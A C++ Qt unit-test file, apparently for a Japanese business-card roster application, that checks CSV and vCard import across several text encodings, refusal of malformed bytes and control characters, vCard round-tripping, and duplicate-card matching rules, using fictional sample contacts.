    QTest::newRow("vCard, Shift-JIS value that is no character")
        << vcardHead + "N;CHARSET=SHIFT_JIS:" + sjis(QStringLiteral("山田;")) + "\x81\x7F" + ";;;\r\nEND:VCARD\r\n" << "p.vcf"
        << QStringList{"3行目の N", "Shift-JIS (cp932) として読めないバイト（0x81 0x7F）"};
    QTest::newRow("vCard, Shift-JIS file without charset")
        << vcardHead + "N:" + sjis(QStringLiteral("山田;太郎;;;\r\nTITLE:課")) + "\xFD\r\nEND:VCARD\r\n" << "p.vcf"
        << QStringList{"4行目の TITLE", "Shift-JIS (cp932) として読めないバイト（0xFD）"};
    QTest::newRow("vCard, NUL") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:Yamada;Taro;;;\r\nNOTE:a") + QByteArray("\0", 1) +
                                       "b\r\nEND:VCARD\r\n"
                                << "p.vcf" << QStringList{"4行目の NOTE", "制御文字（U+0000）"};
    // Quoted-printable decoding yields a control character, which is refused just as a raw one
    // would be.
    QTest::newRow("vCard, quoted-printable control character")
        << vcardHead + "N;ENCODING=QUOTED-PRINTABLE:=1B;Taro;;;\r\nEND:VCARD\r\n" << "p.vcf" << QStringList{"3行目の N", "制御文字（U+001B）"};
    QByteArray utf8;
    for (int i = 1; i <= 3; ++i)
        utf8 += QStringLiteral("BEGIN:VCARD\r\nVERSION:3.0\r\nN:山田;太郎%1;;;\r\nFN:山田 太郎%1\r\nEND:VCARD\r\n").arg(i).toUtf8();
    utf8 += "BEGIN:VCARD\r\nVERSION:3.0\r\nN:" + QStringLiteral("山").toUtf8() + "\xE7\x94;;;;\r\nEND:VCARD\r\n";
    QTest::newRow("vCard, UTF-8 with a character cut short") << utf8 << "p.vcf" << QStringList{"18行目の N", "壊れて"};
}

void TestCardTransfer::importRefusesBadText()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, name);
    QFETCH(QStringList, said);
    TempRoster r(TempRoster::FromTemplate);
    // Only a row whose tag contains "forced" gets UTF-8 forced; all other rows use detection.
    const textfile::Encoding enc =
        QString::fromLatin1(QTest::currentDataTag()).contains(QLatin1String("forced")) ? textfile::Encoding::Utf8 : textfile::Encoding::Auto;
    try {
        // Planning and applying are both inside the try, so the refusal may come from either step.
        // The card count checked afterwards must be zero either way.
        const transfer::ImportPlan plan =
            transfer::planImport(r.db(), file, name, std::nullopt, enc, transfer::DuplicateMode::Add);
        transfer::applyImport(r.db(), plan);
        QFAIL("the file was accepted");
    } catch (const AppError &e) {
        for (const QString &part : said)
            QVERIFY2(e.message().contains(part), qPrintable(e.message()));
    }
    QCOMPARE(cardCount(r), 0);
}

// UTF-16 and UTF-32 with a byte-order mark are read, and a file whose
// header holds tabs and no commas is tab-separated (Excel's "Unicode テキスト").
void TestCardTransfer::importReadsUnicodeAndTabs_data()
{
    QTest::addColumn<QByteArray>("file");
    // The memo field is quoted and holds a CRLF line break, a comma and doubled quotes. Every
    // encoding and separator has to bring it back as one field.
    const QString csv = QStringLiteral("姓,名,備考\r\n髙橋,太郎,\"一行目\r\n「二行目」, \"\"引用\"\"\"\r\n");
    const QString tsv = QStringLiteral("姓\t名\t備考\r\n髙橋\t太郎\t\"一行目\r\n「二行目」, \"\"引用\"\"\"\r\n");
    QTest::newRow("UTF-16LE") << encoded(csv, QStringConverter::Utf16LE);
    QTest::newRow("UTF-16BE") << encoded(csv, QStringConverter::Utf16BE);
    QTest::newRow("UTF-32LE") << encoded(csv, QStringConverter::Utf32LE);
    QTest::newRow("UTF-32BE") << encoded(csv, QStringConverter::Utf32BE);
    // The tab-separated text as UTF-16LE with a byte-order mark. Its header has tabs and no
    // commas.
    QTest::newRow("Excel's Unicode text (UTF-16LE, tabs)") << encoded(tsv, QStringConverter::Utf16LE);
    QTest::newRow("tabs in UTF-8") << tsv.toUtf8();
    QTest::newRow("tabs in Shift-JIS") << sjis(tsv);
}

void TestCardTransfer::importReadsUnicodeAndTabs()
{
    QFETCH(QByteArray, file);
    TempRoster r;
    int saved = 0;
    // A .txt name, so only the contents decide encoding and separator.
    importBytes(r, file, QStringLiteral("cards.txt"), transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 1);
    const card::Record c = allCards(r.db()).value(0);
    QCOMPARE(c.text("SIMEI_MAE"), QStringLiteral("髙橋"));
    QCOMPARE(c.text("SIMEI_ATO"), QStringLiteral("太郎"));
    // The memo keeps its CRLF and the quotes come back single.
    QCOMPARE(c.text("BIKO"), QStringLiteral("一行目\r\n「二行目」, \"引用\""));
}

// A line break inside a field of one line becomes one blank (the memo
// fields keep theirs); the plan counts the fields.
void TestCardTransfer::lineBreaksInOneLineFields()
{
    TempRoster r;
    // The headers map to company name, building, memo and home memo. Line breaks appear as CRLF,
    // LF and bare CR.
    const QByteArray file = QStringLiteral("姓,会社名,ビル等,備考,自宅・備考\r\n"
                                           "山田,\"丸の内\r\n商事\",\"A棟\n3階\rB\",\"一行目\r\n二行目\",\"x\ny\"\r\n")
                                .toUtf8();
    int saved = 0;
    importBytes(r, file, QStringLiteral("a.csv"), transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 1);
    const card::Record c = allCards(r.db()).value(0);
    // A CRLF inside a one-line field becomes a single blank.
    QCOMPARE(c.text("KAISYA_NAME"), QStringLiteral("丸の内 商事"));
    // LF and bare CR are replaced the same way, each by one blank: "A棟\n3階\rB" becomes "A棟 3階 B".
    QCOMPARE(c.text("C_BILU"), QStringLiteral("A棟 3階 B"));
    // Memo fields keep their line breaks exactly, a lone LF included.
    QCOMPARE(c.text("BIKO"), QStringLiteral("一行目\r\n二行目"));
    QCOMPARE(c.text("P_BIKO"), QStringLiteral("x\ny"));
}

// ---------------------------------------------------------------- vCard

void TestCardTransfer::vcardReadByVobject()
{
    TempRoster r(TempRoster::FromTemplate);
    // A category name holding a comma and a blank. vobject must still read it as one element of
    // CATEGORIES, so the export has to escape the comma.
    addCategory(r, 1, QStringLiteral("取引先, 東京"));
    card::Record c = fullCard(1);
    c.set("C_R_TEL", QStringLiteral("06-1111-2222"));
    c.set("C_R_JYUSYO_KEN", QStringLiteral("大阪府"));
    // The memo runs past the 75-octet line length at which vCard folds lines, and holds a line
    // break, semicolon and comma that vCard escapes. vobject has to return it unchanged.
    c.set("BIKO", QStringLiteral("長い備考。") + QString(30, QChar(u'あ')) + QStringLiteral("\n次の行; 記号, も"));
    saveCards(r.db(), {c}, {{1}});
    QTemporaryDir dir;
    const QString file = transfer::exportCards(r.db(), dir.filePath(QStringLiteral("cards")), cardio::Format::Vcard);
    // Given a name without an extension, exportCards adds .vcf and returns the full path.
    QCOMPARE(file, dir.filePath(QStringLiteral("cards.vcf")));

    QProcess p;
    // A helper script reads the file with python3-vobject and prints JSON. Each property name maps
    // to a list of objects with value, types and group.
    p.start(QStringLiteral("/usr/bin/python3"), {QStringLiteral(SOURCE_DIR "/tests/support/vcard_dump.py"), file});
    QVERIFY(p.waitForFinished(60000));
    QVERIFY2(p.exitCode() == 0, p.readAllStandardError().constData());
    const QJsonArray cards = QJsonDocument::fromJson(p.readAllStandardOutput()).array();
    QCOMPARE(cards.size(), 1);
    const QJsonObject v = cards[0].toObject();
    // The first occurrence of a property, for properties expected once.
    auto first = [&](const char *name) { return v.value(QLatin1String(name)).toArray().at(0).toObject(); };
    QCOMPARE(first("VERSION").value("value").toString(), QStringLiteral("3.0"));
    QCOMPARE(first("N").value("value").toObject().value("family").toString(), QStringLiteral("髙橋"));
    QCOMPARE(first("N").value("value").toObject().value("given").toString(), QStringLiteral("太郎1"));
    QCOMPARE(first("FN").value("value").toString(), QStringLiteral("髙橋 太郎1"));
    // The half-width reading ﾀｶﾊｼ ﾀﾛｳ is split at its blank into full-width katakana phonetic
    // names. The whole reading goes into SORT-STRING.
    QCOMPARE(first("X-PHONETIC-LAST-NAME").value("value").toString(), QStringLiteral("タカハシ"));
    QCOMPARE(first("X-PHONETIC-FIRST-NAME").value("value").toString(), QStringLiteral("タロウ"));
    QCOMPARE(first("SORT-STRING").value("value").toString(), QStringLiteral("タカハシ タロウ"));
    // ORG is the company name with its type word in front (KAISYA_ZENGO 1), then the department,
    // 値1.
    QCOMPARE(first("ORG").value("value").toArray(), (QJsonArray{"株式会社山田商事1", "値1"}));
    QCOMPARE(first("TITLE").value("value").toString(), QStringLiteral("値1"));
    QCOMPARE(first("NOTE").value("value").toString(), c.text("BIKO"));
    QCOMPARE(first("CATEGORIES").value("value").toArray(), QJsonArray{"取引先, 東京"});

    // Phones and mail of the three blocks with their types; the contact
    // block's under its label.
    QHash<QString, QString> labels;
    // Labels are keyed by group, so each phone can be joined with the label of its own group.
    for (const QJsonValue &l : v.value("X-ABLABEL").toArray())
        labels.insert(l.toObject().value("group").toString(), l.toObject().value("value").toString());
    QStringList tels;
    for (const QJsonValue &t : v.value("TEL").toArray()) {
        const QJsonObject o = t.toObject();
        QStringList types;
        for (const QJsonValue &x : o.value("types").toArray())
            types << x.toString();
        // simplified() removes the doubled blank a phone without a label would leave.
        tels << QStringLiteral("%1 %2 %3").arg(types.join(','), labels.value(o.value("group").toString()), o.value("value").toString()).simplified();
    }
    // Nine phones, three per block: voice, fax and mobile. The company and contact blocks are
    // WORK, and the contact block's phones carry the label 連絡先 with the contact name. The home
    // block is HOME.
    QCOMPARE(tels, (QStringList{"WORK,VOICE 03-1234-1001", "WORK,FAX 値1", "WORK,CELL 値1", "WORK,VOICE 連絡先 大阪支店 06-1111-2222",
                                "WORK,FAX 連絡先 大阪支店 値1", "WORK,CELL 連絡先 大阪支店 値1", "HOME,VOICE 値1", "HOME,FAX 値1",
                                "HOME,CELL 値1"}));
    QStringList mails;
    for (const QJsonValue &t : v.value("EMAIL").toArray())
        mails << t.toObject().value("value").toString();
    // Mails in block order: company, contact (値1 from fullCard), home.
    QCOMPARE(mails, (QStringList{"taro1@example.jp", "値1", "home1@example.jp"}));
    const QJsonObject adr = first("ADR");
    QCOMPARE(adr.value("types").toArray(), QJsonArray{"WORK"});
    // The street is 町域 and 番地 joined (丸の内 and 1-2-1). The building goes in extended and the postal
    // code in code.
    const QJsonObject a = adr.value("value").toObject();
    QCOMPARE(a.value("code").toString(), QStringLiteral("値1"));
    QCOMPARE(a.value("street").toString(), QStringLiteral("丸の内1-2-1"));
    QCOMPARE(a.value("extended").toString(), QStringLiteral("値1"));
}

void TestCardTransfer::vcardFromPhonesAndMailPrograms_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QVariantMap>("expected");
    QTest::addColumn<QStringList>("categories");

    // A Japanese feature phone: 2.1, Shift-JIS, quoted-printable with soft
    // line breaks, the reading in SOUND;X-IRMC-N.
    const QByteArray adrQp = qp(sjis(QStringLiteral(";;丸の内２－３;千代田区;東京都;100-0005;")));
    const QByteArray note = qp(sjis(QStringLiteral("展示会で名刺交換\r\n")));
    // The PHOTO property's folded base64 and the empty line after it must be passed over without
    // adding anything to the card.
    QByteArray v21 = "BEGIN:VCARD\r\nVERSION:2.1\r\n"
                     "N;CHARSET=SHIFT_JIS:" + sjis(QStringLiteral("鈴木;花子")) + ";;;\r\n"
                     "SOUND;X-IRMC-N;CHARSET=SHIFT_JIS:" + sjis(QStringLiteral("ｽｽﾞｷ;ﾊﾅｺ")) + ";;;\r\n"
                     "TEL;CELL:090-1234-5678\r\nTEL;HOME;VOICE:03-3333-4444\r\n"
                     "EMAIL;INTERNET:Hanako@Example.JP\r\n"
                     "ADR;WORK;CHARSET=SHIFT_JIS;ENCODING=QUOTED-PRINTABLE:" + adrQp.left(30) + "=\r\n" + adrQp.mid(30) + "\r\n"
                     "NOTE;ENCODING=QUOTED-PRINTABLE;CHARSET=SHIFT_JIS:" + note + "\r\n"
                     "PHOTO;ENCODING=BASE64;TYPE=JPEG:\r\n /9j/4AAQSkZJRgABAQ\r\n AAAQABAAD\r\n\r\n"
                     "END:VCARD\r\n";
    // ｽｽﾞｷ;ﾊﾅｺ becomes one reading joined by a blank. 丸の内２－３ is split before its first digit,
    // full-width digits included. TEL;CELL goes to the company mobile and TEL;HOME;VOICE to the
    // home phone. The mail keeps its case, and the memo keeps its trailing CRLF.
    QTest::newRow("2.1 Shift-JIS quoted-printable")
        << v21
        << QVariantMap{{"SIMEI_MAE", "鈴木"}, {"SIMEI_ATO", "花子"}, {"YOMI", "ｽｽﾞｷ ﾊﾅｺ"}, {"C_KEITAI", "090-1234-5678"},
                       {"P_TEL", "03-3333-4444"}, {"C_E_MAIL", "Hanako@Example.JP"}, {"C_JYUSYO_KEN", "東京都"},
                       {"C_JYUSYO_SI", "千代田区"}, {"C_JYUSYO_TYO", "丸の内"}, {"C_BANTI", "２－３"}, {"C_YUBIN", "100-0005"},
                       {"BIKO", "展示会で名刺交換\r\n"}}
        << QStringList();

    // A mail program / phone address book: 3.0, UTF-8, folded lines,
    // phonetic names, grouped labels, escaped separators.
    QByteArray v30 = QStringLiteral(
                         "BEGIN:VCARD\r\nVERSION:3.0\r\nN:佐藤;次郎;;;\r\nFN:佐藤 次郎\r\n"
                         "X-PHONETIC-LAST-NAME:さとう\r\nX-PHONETIC-FIRST-NAME:じろう\r\n"
                         "ORG:株式会社佐藤製作所;営業部;第一課\r\nTITLE:課長\r\n"
                         "item1.EMAIL;type=INTERNET:jiro@sato.example\r\nitem1.X-ABLabel:連絡先\r\n"
                         "TEL;type=WORK;type=VOICE;type=pref:+81 3-5555-6666\r\nTEL;type=WORK;type=FAX:03-5555-6667\r\n"
                         "ADR;type=HOME:;;桜町4-5;横浜市;神奈川県;220-0001;日本\r\n"
                         "NOTE:備考\\, その1\\n2行目\r\nCATEGORIES:取引先,年賀状\r\n"
                         "END:VCARD\r\n")
                         .toUtf8();
    QTest::newRow("3.0 UTF-8")
        << v30
        << QVariantMap{{"SIMEI_MAE", "佐藤"},           {"SIMEI_ATO", "次郎"},         {"YOMI", "ｻﾄｳ ｼﾞﾛｳ"},
                       {"KAISYA_NAME", "佐藤製作所"},    {"KAISYA_SYURUI", "株式会社"}, {"KAISYA_ZENGO", 1},
                       {"SYOZOKU_BUSYO", "営業部 第一課"}, {"YAKUSYOKU", "課長"},       {"C_R_E_MAIL", "jiro@sato.example"},
                       {"C_TEL", "+81 3-5555-6666"},     {"C_FAX", "03-5555-6667"},     {"P_YUBIN", "220-0001"},
                       {"P_JYUSYO_KEN", "神奈川県"},     {"P_JYUSYO_SI", "横浜市"},     {"P_JYUSYO_TYO", "桜町"},
                       {"P_BANTI", "4-5"},               {"BIKO", "備考, その1\n2行目"}}
        << QStringList{"取引先", "年賀状"};
    // The same card as UTF-16LE with a byte-order mark has to give the same result.
    QTest::newRow("3.0 UTF-16 with a byte-order mark")
        << encoded(QString::fromUtf8(v30), QStringConverter::Utf16LE)
        << QVariantMap{{"SIMEI_MAE", "佐藤"},           {"SIMEI_ATO", "次郎"},         {"YOMI", "ｻﾄｳ ｼﾞﾛｳ"},
                       {"KAISYA_NAME", "佐藤製作所"},    {"KAISYA_SYURUI", "株式会社"}, {"KAISYA_ZENGO", 1},
                       {"SYOZOKU_BUSYO", "営業部 第一課"}, {"YAKUSYOKU", "課長"},       {"C_R_E_MAIL", "jiro@sato.example"},
                       {"C_TEL", "+81 3-5555-6666"},     {"C_FAX", "03-5555-6667"},     {"P_YUBIN", "220-0001"},
                       {"P_JYUSYO_KEN", "神奈川県"},     {"P_JYUSYO_SI", "横浜市"},     {"P_JYUSYO_TYO", "桜町"},
                       {"P_BANTI", "4-5"},               {"BIKO", "備考, その1\n2行目"}}
        << QStringList{"取引先", "年賀状"};

    // 4.0 with a BOM, tel: URIs, GENDER, quoted parameter lists.
    QByteArray v40 = QByteArray("\xEF\xBB\xBF") +
                     QStringLiteral("BEGIN:VCARD\r\nVERSION:4.0\r\nFN:田中 一\r\nN:田中;一;;;\r\nGENDER:M\r\n"
                                    "TEL;VALUE=uri;TYPE=\"cell,home\":tel:+81-80-1111-2222\r\n"
                                    "EMAIL;TYPE=work:hajime@tanaka.example\r\nORG:田中工務店\r\n"
                                    "X-PHONETIC-LAST-NAME:タナカ\r\nX-PHONETIC-FIRST-NAME:ハジメ\r\nEND:VCARD\r\n")
                         .toUtf8();
    // GENDER M becomes 男. The tel: prefix is dropped, and TYPE "cell,home" sends the number to the
    // home mobile. ORG has no type word, so KAISYA_ZENGO stays 0.
    QTest::newRow("4.0")
        << v40
        << QVariantMap{{"SIMEI_MAE", "田中"},        {"SIMEI_ATO", "一"},    {"YOMI", "ﾀﾅｶ ﾊｼﾞﾒ"},
                       {"SEX", "男"},                {"P_KEITAI", "+81-80-1111-2222"}, {"C_E_MAIL", "hajime@tanaka.example"},
                       {"KAISYA_NAME", "田中工務店"}, {"KAISYA_ZENGO", 0}}
        << QStringList();
}

void TestCardTransfer::vcardFromPhonesAndMailPrograms()
{
    QFETCH(QByteArray, file);
    QFETCH(QVariantMap, expected);
    QFETCH(QStringList, categories);
    TempRoster r(TempRoster::FromTemplate);
    // Categories 1 and 2 exist so the 3.0 rows can link theirs by name.
    addCategory(r, 1, QStringLiteral("取引先"));
    addCategory(r, 2, QStringLiteral("年賀状"));
    int saved = 0;
    importBytes(r, file, QStringLiteral("phone.vcf"), transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 1);
    const card::Record got = allCards(r.db()).value(0);
    card::Record want = makeCard(expected);
    want.set("TOROKUBI", QDate::currentDate());  // the file gives no date: registered today
    // The comparison starts at column 1. Column 0 is left out of the check.
    for (int c = 1; c < card::kColumnCount; ++c)
        QVERIFY2(got.values[c] == want.values[c],
                 qPrintable(QStringLiteral("%1: %2 ≠ %3").arg(QString::fromLatin1(card::columns()[c].name), got.values[c].toString(), want.values[c].toString())));
    QStringList links;
    // Only the category names are compared, in linksOf's order.
    for (const QString &l : linksOf(r))
        links << l.section(QLatin1Char(':'), 1);
    QCOMPARE(links, categories);
}

void TestCardTransfer::vcardRoundTrip()
{
    // Our own vCard brings every column back. 町域 and 番地 travel as one
    // street line, split again before the first digit.
    TempRoster from(TempRoster::FromTemplate);
    // Gives the contact and home blocks a 番地 that begins with a digit, so exporting them as one
    // street line and splitting again restores both parts.
    auto realisticStreets = [](card::Record r) {
        r.set("C_R_JYUSYO_TYO", QStringLiteral("梅田"));
        r.set("C_R_BANTI", QStringLiteral("2-4-9"));
        r.set("P_JYUSYO_TYO", QStringLiteral("桜町"));
        r.set("P_BANTI", QStringLiteral("１５番地"));
        return r;
    };
    card::Record c = realisticStreets(fullCard(3));
    // KAISYA_ZENGO 2 travels as well as the 1 of fullCard.
    c.set("KAISYA_ZENGO", 2);
    // For this card only the joined company street is checked, so the split may move 番地 into 町域.
    c.set("C_BANTI", QStringLiteral("３丁目"));  // not a number: stays with 町域
    saveCards(from.db(), {c, realisticStreets(fullCard(4))});
    QTemporaryDir dir;
    const QString file = transfer::exportCards(from.db(), dir.filePath(QStringLiteral("x.vcf")), cardio::Format::Vcard);
    TempRoster to(TempRoster::FromTemplate);
    int saved = 0;
    importBytes(to, readFile(file), file, transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 2);
    const QList<card::Record> orig = allCards(from.db()), back = allCards(to.db());
    for (qsizetype i = 0; i < orig.size(); ++i)
        for (int col = 0; col < card::kColumnCount; ++col) {
            const QString name = QString::fromLatin1(card::columns()[col].name);
            // The first card's company 町域 and 番地 are skipped here and checked joined at the end.
            if (i == 0 && (name == QLatin1String("C_JYUSYO_TYO") || name == QLatin1String("C_BANTI")))
                continue;
            QVERIFY2(back[i].values[col] == orig[i].values[col], qPrintable(name + QLatin1Char(' ') + back[i].values[col].toString()));
        }
    // However the import splits it, the street reads back as 丸の内３丁目.
    QCOMPARE(back[0].text("C_JYUSYO_TYO") + back[0].text("C_BANTI"), QStringLiteral("丸の内３丁目"));
}

void TestCardTransfer::importTwiceAddsNothing_data()
{
    QTest::addColumn<int>("format");
    QTest::newRow("CSV") << int(cardio::Format::Csv);
    QTest::newRow("vCard") << int(cardio::Format::Vcard);
}

void TestCardTransfer::importTwiceAddsNothing()
{
    QFETCH(int, format);
    TempRoster from(TempRoster::FromTemplate);
    // A card with nothing but an address is caught by its contents.
    saveCards(from.db(), {fullCard(1), fullCard(2), makeCard({{"P_JYUSYO_SI", "札幌市"}}), makeCard({{"SIMEI_MAE", "名だけ"}})});
    QTemporaryDir dir;
    const QString file = transfer::exportCards(from.db(), dir.filePath(QStringLiteral("f")), cardio::Format(format));
    TempRoster to(TempRoster::FromTemplate);
    int saved = 0;
    transfer::ImportPlan plan = importBytes(to, readFile(file), file, transfer::DuplicateMode::Skip, &saved);
    // The first import into the empty target saves all four and skips none.
    QCOMPARE(saved, 4);
    QCOMPARE(plan.skipped.size(), 0);
    // The same file again saves nothing. Every card is skipped as a likely duplicate of the one
    // stored before, the address-only card included.
    plan = importBytes(to, readFile(file), file, transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 0);
    QCOMPARE(plan.skipped.size(), 4);
    QCOMPARE(cardCount(to), 4);
    // The first match of the first skipped card names card 1 with its name and company, followed
    // by the reasons in brackets.
    QVERIFY2(plan.matches(plan.skipped[0]).value(0).startsWith(QStringLiteral("No 1 髙橋 太郎1（山田商事1）［")),
             qPrintable(plan.matches(plan.skipped[0]).value(0)));
    // The summary counts 0 cards taken in and 4 duplicates.
    QCOMPARE(transfer::importSummary(saved, int(plan.skipped.size())), QStringLiteral("取込：0 件　重複：4 件"));
}

// ---------------------------------------------------------------- duplicates

void TestCardTransfer::duplicateRules_data()
{
    QTest::addColumn<QVariantMap>("a");
    QTest::addColumn<QVariantMap>("b");
    QTest::addColumn<int>("reasons");
    QTest::addColumn<QStringList>("types");  // the roster's company-type words
    // Mail matches case-insensitively and across blocks: company mail against home mail.
    QTest::newRow("mail, case folded, other block") << QVariantMap{{"C_E_MAIL", "Taro@Example.JP"}, {"SIMEI_MAE", "甲"}}
                                                    << QVariantMap{{"P_E_MAIL", "taro@example.jp"}, {"SIMEI_MAE", "乙"}} << int(nayose::Mail) << QStringList();
    // Phones are compared by digits only, full-width and brackets included, and across fields: a
    // company phone against a home fax.
    QTest::newRow("phone, digits only, other field")
        << QVariantMap{{"C_TEL", "03-1234-5678"}, {"SIMEI_MAE", "甲"}} << QVariantMap{{"P_FAX", "（０３）１２３４ ５６７８"}, {"SIMEI_MAE", "乙"}}
        << int(nayose::Phone) << QStringList();
    // A leading +81 counts as the domestic 0, so +81 90 1111 2222 equals 090-1111-2222.
    QTest::newRow("phone, +81") << QVariantMap{{"C_KEITAI", "+81 90 1111 2222"}, {"SIMEI_MAE", "甲"}}
                                << QVariantMap{{"C_R_KEITAI", "090-1111-2222"}, {"SIMEI_MAE", "乙"}} << int(nayose::Phone) << QStringList();
    // Eight digits are too few to serve as a key, so equal short numbers give no match.
    QTest::newRow("short phone is no key") << QVariantMap{{"C_TEL", "1234-5678"}, {"SIMEI_MAE", "甲"}}
                                           << QVariantMap{{"C_TEL", "1234-5678"}, {"SIMEI_MAE", "乙"}} << 0 << QStringList();
    // The name is compared with its parts joined and blanks dropped. The company is compared after
    // folding width and kana and removing the type word. The phones differ, so the only reason is
    // name and company.
    QTest::newRow("name and company, width kana blanks")
        << QVariantMap{{"SIMEI_MAE", "山田"}, {"SIMEI_ATO", "花子"}, {"KAISYA_NAME", "ヤマダ ＡＢＣ"}, {"C_TEL", "03-1111-1111"}}
        << QVariantMap{{"SIMEI_MAE", "山田　花子"}, {"KAISYA_NAME", "やまだabc"}, {"KAISYA_SYURUI", "株式会社"}, {"C_TEL", "03-2222-2222"}}
        << int(nayose::NameCompany) << QStringList();
    // Half-width kana against full-width, and ㈱ taken as a type word and removed.
    QTest::newRow("half-width kana company with type word")
        << QVariantMap{{"SIMEI_MAE", "ﾀﾅｶ"}, {"KAISYA_NAME", "ﾔﾏﾀﾞｼｮｳｼﾞ"}} << QVariantMap{{"SIMEI_MAE", "タナカ"}, {"KAISYA_NAME", "㈱ヤマダショウジ"}}
        << int(nayose::NameCompany) << QStringList();
    QTest::newRow("same name, other company") << QVariantMap{{"SIMEI_MAE", "山田"}, {"KAISYA_NAME", "甲社"}}
                                              << QVariantMap{{"SIMEI_MAE", "山田"}, {"KAISYA_NAME", "乙社"}} << 0 << QStringList();
    // Reasons combine as bits: one matching mail and one matching phone give Mail | Phone.
    QTest::newRow("several reasons") << QVariantMap{{"SIMEI_MAE", "山田"}, {"C_E_MAIL", "a@b.jp"}, {"C_TEL", "0312345678"}}
                                     << QVariantMap{{"SIMEI_MAE", "山田"}, {"P_E_MAIL", "A@B.JP"}, {"P_TEL", "03-1234-5678"}}
                                     << int(nayose::Mail | nayose::Phone) << QStringList();
    // Offices of one company in other towns (real office data: 970 cards
    // were skipped as duplicates of another office with another address).
    QTest::newRow("company only, other town")
        << QVariantMap{{"KAISYA_NAME", "日本郵便"}, {"C_JYUSYO_KEN", "北海道"}, {"C_JYUSYO_SI", "札幌市中央区"}, {"C_JYUSYO_TYO", "北一条西"}}
        << QVariantMap{{"KAISYA_NAME", "日本郵便"}, {"KAISYA_SYURUI", "株式会社"}, {"C_JYUSYO_KEN", "北海道"}, {"C_JYUSYO_SI", "旭川市"}, {"C_JYUSYO_TYO", "六条通"}}
        << 0 << QStringList();
    // The differing memo keeps the two cards from matching on identical contents, so only the
    // rules for a bare company name are tested.
    QTest::newRow("company only, no address") << QVariantMap{{"KAISYA_NAME", "日本郵便"}} << QVariantMap{{"KAISYA_NAME", "日本郵便"}, {"C_BIKO", "別"}}
                                              << 0 << QStringList();
    // A company alone does match when the address agrees after width folding, e.g. 1-2 against
    // １－２.
    QTest::newRow("company only, same address")
        << QVariantMap{{"KAISYA_NAME", "ヤマダ商事"}, {"C_JYUSYO_SI", "札幌市中央区"}, {"C_JYUSYO_TYO", "北一条西"}, {"C_BANTI", "1-2"}}
        << QVariantMap{{"KAISYA_NAME", "ﾔﾏﾀﾞ商事"}, {"C_JYUSYO_SI", "札幌市中央区"}, {"C_JYUSYO_TYO", "北一条西"}, {"C_BANTI", "１－２"}, {"C_BIKO", "別"}}
        << int(nayose::NameAddress) << QStringList();
    QTest::newRow("company only, same phone") << QVariantMap{{"KAISYA_NAME", "日本郵便"}, {"C_TEL", "011-111-2222"}}
                                              << QVariantMap{{"KAISYA_NAME", "別の社名"}, {"C_TEL", "0111112222"}}
                                              << int(nayose::Phone) << QStringList();
    // The same name with no company is not enough; the memo keeps the contents apart.
    QTest::newRow("same name, no company") << QVariantMap{{"SIMEI_MAE", "佐藤"}, {"SIMEI_ATO", "一郎"}}
                                           << QVariantMap{{"SIMEI_MAE", "佐藤"}, {"SIMEI_ATO", "一郎"}, {"BIKO", "別人"}} << 0 << QStringList();
    // The same name with the same home address matches.
    QTest::newRow("same name, no company, same home")
        << QVariantMap{{"SIMEI_MAE", "佐藤"}, {"SIMEI_ATO", "一郎"}, {"P_JYUSYO_SI", "横浜市"}, {"P_JYUSYO_TYO", "桜町"}}
        << QVariantMap{{"SIMEI_MAE", "佐藤"}, {"SIMEI_ATO", "一郎"}, {"P_JYUSYO_SI", "横浜市"}, {"P_JYUSYO_TYO", "桜町"}, {"BIKO", "x"}}
        << int(nayose::NameAddress) << QStringList();
    // A company on only one of the cards is no match either.
    QTest::newRow("name with a company on one card only")
        << QVariantMap{{"SIMEI_MAE", "佐藤"}, {"KAISYA_NAME", "甲社"}} << QVariantMap{{"SIMEI_MAE", "佐藤"}, {"BIKO", "x"}} << 0 << QStringList();
    // The type word is also removed from the middle of a name.
    QTest::newRow("type word in the middle")
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "山田株式会社東京支店"}}
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "山田東京支店"}} << int(nayose::NameCompany) << QStringList();
    // Company-type words from the roster's own table also count, given through setCompanyTypes.
    QTest::newRow("roster's own type word")
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "学校法人山田学園"}}
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "山田学園"}} << int(nayose::NameCompany) << QStringList{"学校法人"};
    // The roster's （医） also matches the half-width (医) form.
    QTest::newRow("roster's own type word, other form")
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "山田(医)"}}
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "山田"}} << int(nayose::NameCompany) << QStringList{"（医）"};
    // Without the roster's word, the same pair does not match.
    QTest::newRow("type word not in the roster's table")
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "学校法人山田学園"}}
        << QVariantMap{{"SIMEI_MAE", "田中"}, {"KAISYA_NAME", "山田学園"}} << 0 << QStringList();
}

void TestCardTransfer::duplicateRules()
{
    QFETCH(QVariantMap, a);
    QFETCH(QVariantMap, b);
    QFETCH(int, reasons);
    QFETCH(QStringList, types);
    // The types must be set before cards are added, and seal must come after the last add and
    // before find.
    nayose::Index index;
    index.setCompanyTypes(types);
    index.add(5, makeCard(a));
    // A second, unrelated card in the index, to check that the match points at card 5 alone.
    index.add(6, makeCard({{"SIMEI_MAE", "無関係"}, {"C_TEL", "011-999-9999"}}));
    index.seal();
    const QList<nayose::Match> m = index.find(makeCard(b));
    // Expected reasons of 0 mean no match at all. Otherwise exactly one match, card 5, with
    // exactly the expected reason bits.
    QCOMPARE(m.size(), reasons ? 1 : 0);
    if (reasons) {
        QCOMPARE(m[0].id, 5);
        QCOMPARE(m[0].reasons, reasons);
    }
}

void TestCardTransfer::duplicatesAddedOnRequest()
{
    TempRoster r;
    saveCards(r.db(), {makeCard({{"SIMEI_MAE", "山田"}, {"C_E_MAIL", "y@x.jp"}})});
    // The same person twice in the file: the second matches the first line too.
